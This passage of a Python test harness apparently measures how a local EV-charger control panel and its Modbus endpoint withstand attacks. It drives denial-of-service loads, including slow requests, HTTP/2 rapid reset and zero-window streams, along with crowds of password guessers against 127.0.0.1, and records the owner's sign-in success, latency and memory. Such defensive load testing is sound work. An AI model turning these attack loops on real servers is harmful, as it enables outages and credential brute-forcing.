        return 40, 1, lambda port, src: panel_slow_login(host, port, src)
    if name == "evcs-busy":
        return 8, 4, lambda port, src: evcs_busy(host, port, src)
    raise ValueError(name)


async def _attack(port, pairs, behaviour, deadline, opened, once=False):
    """Each pair's behaviour again and again until `deadline` (`once`: one
    attempt each)."""
    async def keep(source):
        while time.monotonic() < deadline:
            opened.value += 1
            try:
                await asyncio.wait_for(behaviour(port, source), max(0.1, deadline - time.monotonic()))
            except (OSError, ssl.SSLError, asyncio.TimeoutError, asyncio.IncompleteReadError):
                await asyncio.sleep(0.01)  # refused: try again at once
            if once:
                return
    await asyncio.gather(*(keep(source) for source in pairs), return_exceptions=True)


def _attacker(port, name, cookie, share, shares, seconds, opened, addresses, host, streams):
    signal.signal(signal.SIGTERM, signal.SIG_DFL)  # not the parent's handler
    addresses, per, behaviour = plan(name, cookie, addresses, host)
    if name in BUNDLE_WAVES:  # `streams` counts the bundles that came whole
        behaviour = lambda port, src: bundle_once(port, src, cookie, streams)  # noqa: E731
    elif behaviour is None:
        behaviour = lambda port, src: h2_rapid_reset(port, src, streams)  # noqa: E731
    pairs = [a for a in addresses for _ in range(per)]
    if name in OWN_ADDRESS_LOADS:  # each session on its own address's connections
        pairs = [(a, cookie[i // per]) for i, a in enumerate(pairs)]
    elif name in SESSION_LOADS:  # `cookie` holds the sessions' cookies
        pairs = [(a, cookie[i % len(cookie)]) for i, a in enumerate(pairs)]
    pairs = pairs[share::shares]
    asyncio.run(_attack(port, pairs, behaviour, time.monotonic() + seconds, opened, once=name in BUNDLE_WAVES))


def _guesser(port, name, share, shares, seconds, opened, counts_out):
    signal.signal(signal.SIGTERM, signal.SIG_DFL)
    count, every, _ = SIGN_IN_LOADS[name]
    mine = sources(count)[share::shares]
    counts = collections.Counter()

    async def go():
        # Spread over the first interval, as guessers that started apart.
        async def start(i, source):
            await asyncio.sleep(every * i / max(1, len(mine)))
            await _attack(port, [source], lambda p, src: guess(p, src, every, counts),
                          time.monotonic() + seconds, opened)
        await asyncio.gather(*(start(i, src) for i, src in enumerate(mine)), return_exceptions=True)

    asyncio.run(go())
    counts_out.put(dict(counts))


# name: (guessers, whether each guess comes from a never-seen address, else
# each guesser's from one of its own).
CROWD_LOADS = {**{f"sign-in-crowd-{n}": (n, True) for n in (16, 32, 40)}, "sign-in-40-addresses": (40, False)}
CROWD_LEAD = 5.0
CROWD_WAIT = 120.0


def crowd_source(guesser, n, fresh=True):
    """The `n`-th address of guesser `guesser` (`fresh`: a new one each
    time, else its one address): never one of another's, nor 127.0.x.y."""
    return f"127.{10 + guesser}.{n // 250}.{1 + n % 250}" if fresh else f"127.{10 + guesser}.0.1"


def _crowd(port, name, share, shares, seconds, opened, counts_out, stop):
    signal.signal(signal.SIGTERM, signal.SIG_DFL)
    guessers, fresh = CROWD_LOADS[name]
    counts = collections.Counter()

    async def guesser(g):
        deadline = time.monotonic() + seconds
        n = 0
        while time.monotonic() < deadline and not stop.is_set():
            opened.value += 1
            try:
                await asyncio.wait_for(guess(port, crowd_source(g, n, fresh), 0.0, counts),
                                       max(0.1, deadline - time.monotonic()))
            except (OSError, ssl.SSLError, asyncio.TimeoutError, asyncio.IncompleteReadError):
                counts["no answer"] += 1
                await asyncio.sleep(0.01)
            n += 1

    async def go():
        await asyncio.gather(*(guesser(g) for g in range(share, guessers, shares)), return_exceptions=True)

    asyncio.run(go())
    counts_out.put(dict(counts))


def run_crowd(port, name, password, pid=None, processes=4, lead=CROWD_LEAD):
    """Sign-in load `name`: its crowd guesses for `lead` seconds, then on
    while the owner tries once a second until signed in (CROWD_WAIT at
    most); gives the figures."""
    guessers = CROWD_LOADS[name][0]
    seconds = lead + CROWD_WAIT
    opened = multiprocessing.Value("q", 0, lock=False)
    ctx = multiprocessing.get_context("fork")
    counts_q = ctx.Queue()
    shares = min(processes, guessers)
    stop = ctx.Event()
    crowd = [ctx.Process(target=_crowd, args=(port, name, i, shares, seconds, opened, counts_q, stop))
             for i in range(shares)]
    for p in crowd:
        p.start()
    time.sleep(lead)
    cpu0 = cpu_seconds(pid) if pid else 0.0
    tries = []
    t0 = time.monotonic()
    signed_in = None
    while time.monotonic() - t0 < CROWD_WAIT:
        started = time.monotonic()
        kind, _ = owner_sign_in(port, OWNERS[0], password)
        tries.append(kind)
        if kind == "200":
            signed_in = time.monotonic() - t0
            break
        time.sleep(max(0.0, started + 1.0 - time.monotonic()))
    cpu = (cpu_seconds(pid) - cpu0) if pid else 0.0
    window = time.monotonic() - t0
    stop.set()
    guesses = gather_guesses(crowd, counts_q, PROBE_TIMEOUT + 30)
    return {
        "attack": name,
        "owner_signed_in_s": round(signed_in, 3) if signed_in is not None else None,
        "owner_tries": len(tries),
        "owner_answers": dict(collections.Counter(tries)),
        "guesses": dict(guesses),
        "window_s": round(window, 1),
        "cpu_s": round(cpu, 2),
    }


# ---------------------------------------------------------------- the legit client and the server's figures

def owner_sign_in(port, source, password):
    """(kind of answer, seconds) of the owner's sign-in from `source`."""
    t0 = time.monotonic()
    conn = http.client.HTTPSConnection("127.0.0.1", port, context=tls_context(), timeout=PROBE_TIMEOUT,
                                       source_address=(source, 0))
    try:
        conn.request("POST", "/api/login", json.dumps({"username": "admin", "password": password}),
                     {"Content-Type": "application/json"})
        r = conn.getresponse()
        body = r.read()
        kind = str(r.status)
        if r.status == 429:
            kind = "429 rate limit" if b"rate_limited" in body else "429 sign-in"
        return kind, time.monotonic() - t0
    except (OSError, ssl.SSLError, http.client.HTTPException):
        return "no answer", time.monotonic() - t0
    finally:
        conn.close()


def gather_guesses(processes, counts_q, timeout):
    """The answers the guessing `processes` counted (each puts its counts
    on `counts_q`; none: nothing counted), once they have ended."""
    guesses = collections.Counter()
    for _ in (processes if counts_q else []):
        try:
            guesses.update(counts_q.get(timeout=timeout))
        except queue.Empty:
            break
    for p in processes:
        p.join(timeout=PROBE_TIMEOUT + 10)
        if p.is_alive():
            p.terminate()
            p.join()
    return guesses


def run_sign_in(port, name, password, pid=None, processes=4, lead=10.0, cookie=None):
    """Sign-in load `name`: the guessing (or the attack beside which the
    owner signs in) runs for `lead` seconds, then on while the owner signs
    in OWNER_SIGN_INS times; gives the figures."""
    beside = SIGN_INS_BESIDE.get(name)
    typo = not beside and SIGN_IN_LOADS[name][2]
    if typo:
        for owner in OWNERS:
            owner_sign_in(port, owner, password + "-typo")
    seconds = lead + OWNER_SIGN_INS * OWNER_EVERY + 5
    opened = multiprocessing.Value("q", 0, lock=False)
    ctx = multiprocessing.get_context("fork")
    counts_q = ctx.Queue()
    if beside:
        streams = multiprocessing.Value("q", 0, lock=False)
        guessers = [ctx.Process(target=_attacker, args=(port, beside, cookie, i, processes, seconds, opened, None,
                                                        "127.0.0.1", streams))
                    for i in range(processes)]
    else:
        guessers = [ctx.Process(target=_guesser, args=(port, name, i, processes, seconds, opened, counts_q))
                    for i in range(processes)]
    rss = PeakRss(pid)
    for p in guessers:
        p.start()
    rss.start()
    time.sleep(lead)
    cpu0 = cpu_seconds(pid) if pid else 0.0
    answers = []
    t0 = time.monotonic()
    for i in range(OWNER_SIGN_INS):
        answers.append(owner_sign_in(port, OWNERS[i % len(OWNERS)], password))
        time.sleep(max(0.0, t0 + OWNER_EVERY * (i + 1) - time.monotonic()))
    window = time.monotonic() - t0
    cpu = (cpu_seconds(pid) - cpu0) if pid else 0.0
    guesses = gather_guesses(guessers, None if beside else counts_q, seconds + PROBE_TIMEOUT + 30)
    rss.stop()
    kinds = collections.Counter(kind for kind, _ in answers)
    lat = sorted(t for kind, t in answers if kind == "200")
    return {
        "attack": name,
        "owner_signed_in": f"{kinds['200']} of {OWNER_SIGN_INS}",
        "owner_answers": dict(kinds),
        "owner_median_s": round(statistics.median(lat), 3) if lat else None,
        "owner_max_s": round(lat[-1], 3) if lat else None,
        "guesses": dict(guesses),
        "window_s": round(window, 1),
        "cpu_s": round(cpu, 2),
        "rss_before_mib": round(rss.before, 1),
        "rss_peak_mib": round(rss.peak, 1),
    }


def probe_modbus(host, port):
    """Seconds one new Modbus TCP connection from LEGIT takes for an answer
    to its read of the EVCS block; None when it failed."""
    t0 = time.monotonic()
    try:
        with socket.create_connection((host, port), timeout=PROBE_TIMEOUT, source_address=(LEGIT, 0)) as s:
            s.sendall(modbus_read_request(1))
            answer = b""
            while len(answer) < 6 or len(answer) < 6 + struct.unpack(">H", answer[4:6])[0]:
                piece = s.recv(512)
                if not piece:
                    return None
                answer += piece
        return time.monotonic() - t0 if answer[7] == 3 else None
    except OSError:
        return None


def probe(port, cookie, host="127.0.0.1", plain=False, path="/api/status"):
    """Seconds one new connection from LEGIT takes for its answer (to GET
    `path` when signed in); None when it failed."""
    t0 = time.monotonic()
    if plain:
        conn = http.client.HTTPConnection(host, port, timeout=PROBE_TIMEOUT, source_address=(LEGIT, 0))
    else:
        conn = http.client.HTTPSConnection(host, port, context=tls_context(), timeout=PROBE_TIMEOUT,
                                           source_address=(LEGIT, 0))
    try:
        if cookie:
            conn.request("GET", path, headers={"Cookie": cookie})
        else:
            conn.request("GET", "/api/health")
        r = conn.getresponse()
        body = r.read()
        if r.status == 200:
            return time.monotonic() - t0
        print(f"web_attacks: the legit client's GET {path} was answered {r.status} {body[:100]!r}", file=sys.stderr)
        return None
    except (OSError, ssl.SSLError, http.client.HTTPException) as e:
        print(f"web_attacks: the legit client's GET {path} failed: {e!r}", file=sys.stderr)
        return None
    finally:
        conn.close()


def probe_views(port, cookie, host="127.0.0.1", paths=None):
    """Seconds each of the owner's views (`paths`, else OWNER_PATHS) takes,
    one after the other on one new connection from LEGIT (as a browser keeps
    its connection: the first with the handshake); None for one that
    failed, and for those after it."""
    paths = paths or OWNER_PATHS
    took = dict.fromkeys(paths)
    conn = http.client.HTTPSConnection(host, port, context=tls_context(), timeout=PROBE_TIMEOUT,
                                       source_address=(LEGIT, 0))
    try:
        for view, path in paths.items():
            t0 = time.monotonic()
            conn.request("GET", path, headers={"Cookie": cookie})
            r = conn.getresponse()
            body = r.read()
            if r.status != 200:
                print(f"web_attacks: the owner's GET {path} was answered {r.status} {body[:100]!r}", file=sys.stderr)
                break
            took[view] = time.monotonic() - t0
    except (OSError, ssl.SSLError, http.client.HTTPException) as e:
        print(f"web_attacks: the owner's views failed: {e!r}", file=sys.stderr)
    finally:
        conn.close()
    return took


def family(pid):
    """The process and its children (nginx's workers)."""
    try:
        with open(f"/proc/{pid}/task/{pid}/children") as f:
            return [pid] + [int(x) for x in f.read().split()]
    except OSError:
        return [pid]


def cpu_seconds(pid):
    total = 0
    for p in family(pid):
        try:
            with open(f"/proc/{p}/stat") as f:
                fields = f.read().rsplit(")", 1)[1].split()
            total += int(fields[11]) + int(fields[12])
        except OSError:
            pass
    return total / os.sysconf("SC_CLK_TCK")


def rss_mib(pid):
    total = 0
    for p in family(pid):
        try:
            with open(f"/proc/{p}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        total += int(line.split()[1])
        except OSError:
            pass
    return total / 1024


class PeakRss:
    """The RSS of `pid` (with its children) when made, and its highest value
    sampled every 0.1 s between start() and stop(); all 0 without a pid."""

    def __init__(self, pid):
        self.pid = pid
        self.before = rss_mib(pid) if pid else 0.0
        self.peak = self.before
        self._stop = threading.Event()
        self._thread = threading.Thread(target=self._sample) if pid else None

    def _sample(self):
        while not self._stop.is_set():
            self.peak = max(self.peak, rss_mib(self.pid))
            time.sleep(0.1)

    def start(self):
        if self._thread:
            self._thread.start()

    def stop(self):
        self._stop.set()
        if self._thread:
            self._thread.join()


# The loads whose figure is the memory they make the server hold: its RSS
# sampled from their first connection on until AFTER_SECONDS after their
# attackers have gone, and then. The bundle waves ask once on each
# connection and end when every bundle has come (WAVE_SECONDS at most).
MEMORY_LOADS = ("bundles-30", "bundles-4x30", "logs-tail-zero-window", "logs-tail-unread", "history-day-unread",
                "kept-file-unread", *OWNER_LOADS)
BUNDLE_WAVES = ("bundles-30", "bundles-4x30")
AFTER_SECONDS = 10.0
WAVE_SECONDS = 300.0
SIGNED_IN_ATTACKS = ("streams", "signed-slow", "bundles", "h2-zero-window", *MEMORY_LOADS)


def latency_figures(latencies, failures):
    """Median, 90th percentile and maximum of `latencies` (seconds), and
    the failures."""
    lat = sorted(latencies)
    return {
        "probes": len(lat) + failures,
        "failures": failures,
        "median_s": round(statistics.median(lat), 3) if lat else None,
        "p90_s": round(lat[int(0.9 * (len(lat) - 1))], 3) if lat else None,
        "max_s": round(lat[-1], 3) if lat else None,
    }


def run(port, name, seconds, pid=None, cookie=None, processes=4, warmup=2.0, addresses=None, host="127.0.0.1",
        owner_cookie=None):
    """Runs attack `name` for `seconds` (after `warmup` seconds to build up)
    while the legit client probes (for OWNER_LOADS the owner's views, signed
    in with `owner_cookie`; for SESSION_LOADS `cookie` is the list of the
    sessions' cookies); gives the figures as a dict."""
    signed_in = name in ("streams", "bundles", "bundles-30", "bundles-4x30")
    attacker_cookie = cookie if name in SIGNED_IN_ATTACKS else None
    probe_cookie = None if name == "bundles" else cookie
    opened = multiprocessing.Value("q", 0, lock=False)
    streams = multiprocessing.Value("q", 0, lock=False)
    ctx = multiprocessing.get_context("fork")
    pairs = len(plan(name, cookie, addresses, host)[0]) * plan(name, cookie, addresses, host)[1]
    shares = 1 if signed_in else min(processes, pairs)
    attack_seconds = WAVE_SECONDS if name in BUNDLE_WAVES else seconds + warmup
    attackers = [ctx.Process(target=_attacker,
                             args=(port, name, attacker_cookie, i, shares, attack_seconds, opened, addresses, host,
                                   streams))
                 for i in range(shares)]
    rss = PeakRss(pid)
    memory = name in MEMORY_LOADS
    if memory:
        rss.start()
    for p in attackers:
        p.start()
    time.sleep(warmup)
    cpu0 = cpu_seconds(pid) if pid else 0.0
    latencies, failures = [], [0]
    owner = {view: ([], [0]) for view in owner_paths(name)} if name in OWNER_LOADS else {}
    if not memory:
        rss.start()
    t0 = time.monotonic()
    while time.monotonic() - t0 < seconds:
        started = time.monotonic()
        if owner:
            took = probe_views(port, owner_cookie, host, owner_paths(name))
            for view, seconds_taken in took.items():
                if seconds_taken is None:
                    owner[view][1][0] += 1
                else:
                    owner[view][0].append(seconds_taken)
            took = None if None in took.values() else sum(took.values())
        elif name == "evcs-busy":
            took = probe_modbus(host, port)
        else:
            took = probe(port, probe_cookie, host, plain=name.startswith("panel-"),
                         path=PROBE_PATHS.get(name, "/api/status"))
        if took is None:
            failures[0] += 1
        else:
            latencies.append(took)
        time.sleep(max(0.0, started + PROBE_EVERY - time.monotonic()))
    window = time.monotonic() - t0
    cpu = (cpu_seconds(pid) - cpu0) if pid else 0.0
    if not memory:
        rss.stop()
    for p in attackers:
        p.join(timeout=(WAVE_SECONDS if name in BUNDLE_WAVES else 0) + PROBE_TIMEOUT + 10)
        if p.is_alive():
            p.terminate()
            p.join()
    attack_s = time.monotonic() - t0 + warmup
    rss_after = None
    if memory and pid:
        time.sleep(AFTER_SECONDS)
        rss_after = round(rss_mib(pid), 1)
        rss.stop()
    return {
        "attack": name,
        "window_s": round(window, 1),
        **latency_figures(latencies, failures[0]),
        **{view: latency_figures(lat, failed[0]) for view, (lat, failed) in owner.items()},
        "cpu_s": round(cpu, 2),
        "rss_before_mib": round(rss.before, 1),
        "rss_peak_mib": round(rss.peak, 1),
        "rss_after_mib": rss_after,
        "attack_s": round(attack_s, 1),
        "attacker_connections": opened.value,
        "attacker_streams": 0 if name in BUNDLE_WAVES else streams.value,
        **({"bundles_whole": streams.value} if name in BUNDLE_WAVES else {}),
    }


def main():
    ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    ap.add_argument("--port", type=int, required=True)
    ap.add_argument("--host", default="127.0.0.1", help="the server's address (the Control Panel route's)")
    ap.add_argument("--pid", type=int)
    ap.add_argument("--attack", required=True,
                    choices=["slow-login", "slow-options", "slow-head", "one-byte", "trickle", "idle-tls", "streams",
                             "h2-rapid-reset", "endless-chunk", "endless-trailer", "big-login", "chunked-login", "signed-slow",
                             "h2-zero-window", "bundles", *MEMORY_LOADS, "panel-slow-login", "evcs-busy",
                             *SIGN_IN_LOADS,
                             *SIGN_INS_BESIDE, *CROWD_LOADS])
    ap.add_argument("--seconds", type=float, default=20)
    ap.add_argument("--cookie", action="append",
                    help="a session cookie (name=value): the legit client's and the streams'; for sessions-h2-NxA "
                         "N of them, one for each session")
    ap.add_argument("--owner-cookie", help="the owner's loads: the owner's own session cookie (name=value)")
    ap.add_argument("--processes", type=int, default=4, help="attacker processes")
    ap.add_argument("--addresses", type=int, help="attacker addresses in place of the attack's own number")
    ap.add_argument("--password", help="the account's password (sign-in loads)")
    ap.add_argument("--lead", type=float, default=10.0,
                    help="sign-in loads: seconds of guessing before the owner's first sign-in")
    a = ap.parse_args()
    if (a.attack in SIGNED_IN_ATTACKS or SIGN_INS_BESIDE.get(a.attack) in SIGNED_IN_ATTACKS) and not a.cookie:
        ap.error(f"{a.attack} needs --cookie")
    if a.attack in OWNER_LOADS and not a.owner_cookie:
        ap.error(f"{a.attack} needs --owner-cookie")
    if a.attack in SESSION_LOADS and len(a.cookie) != SESSION_LOADS[a.attack][0]:
        ap.error(f"{a.attack} needs --cookie {SESSION_LOADS[a.attack][0]} times")
    cookie = a.cookie if a.attack in SESSION_LOADS else (a.cookie or [None])[0]
    if a.attack in CROWD_LOADS:
        if not a.password:
            ap.error(f"{a.attack} needs --password")
        print(json.dumps(run_crowd(a.port, a.attack, a.password, a.pid, a.processes)))
        return
    if a.attack in SIGN_IN_LOADS or a.attack in SIGN_INS_BESIDE:
        if not a.password:
            ap.error(f"{a.attack} needs --password")
        print(json.dumps(run_sign_in(a.port, a.attack, a.password, a.pid, a.processes, a.lead, cookie)))
        return
    print(json.dumps(run(a.port, a.attack, a.seconds, a.pid, cookie, a.processes, addresses=a.addresses,
                         host=a.host, owner_cookie=a.owner_cookie)))


if __name__ == "__main__":
    main()
